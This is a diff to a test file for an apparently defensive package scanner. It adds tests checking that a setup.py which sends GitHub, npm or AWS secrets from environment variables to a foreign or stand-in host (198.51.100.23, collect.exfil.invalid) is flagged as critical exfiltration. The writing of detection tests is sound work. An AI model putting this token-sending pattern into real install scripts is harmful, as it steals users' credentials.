@@ -38,8 +38,6 @@ def scan(case, folder):
 # Cases the scan does not yet judge as written, each with why; strict, so that a case that
 # starts passing is moved out of this table.
 KNOWN = {
-    "exfil-keystrokes-socket-init-try": "keystrokes gathered in a callback are not followed "
-                                        "into the closure's list",
     "persist-bashrc-main": "persistence is high: on the user's command it warns (installers "
                            "of shell completions write there too)",
     "persist-run-key-library": "persistence is high: in library code it warns",
@@ -191,3 +189,26 @@ def test_corpus_is_well_formed():
 ])
 def test_address_check_tells_documentation_addresses_from_live_ones(text, caught):
     assert bool(_address_faults("m.py", text)) == caught
+
+
+# ------------------------------------------------------------------------ tokens and services
+
+@pytest.mark.parametrize("variable,url,found", [
+    # A service's token sent to that service is how its clients log in.
+    ("GITHUB_API_TOKEN", "https://api.github.com/repos/o/r/releases", None),
+    ("NPM_TOKEN", "https://registry.npmjs.org/-/whoami", None),
+    # The same token sent anywhere else is taken.
+    ("GITHUB_API_TOKEN", "http://198.51.100.23/t", "critical"),
+    ("NPM_TOKEN", "https://api.github.com/user", "critical"),
+    ("AWS_SECRET_ACCESS_KEY", "https://collect.exfil.invalid/k", "critical"),
+])
+def test_a_token_sent_to_its_own_service_is_no_exfiltration(variable, url, found):
+    from korlo.model import PackageModel
+    model = PackageModel()
+    model.add("pkg-1.0/setup.py",
+              "import os, urllib.request\n"
+              f"request = urllib.request.Request({url!r})\n"
+              f"request.add_header('Authorization', 'Bearer ' + os.environ[{variable!r}])\n"
+              "urllib.request.urlopen(request)\n")
+    severities = [b.severity for b in model.behaviours() if b.rule == "py_exfiltration"]
+    assert severities == ([] if found is None else [found])
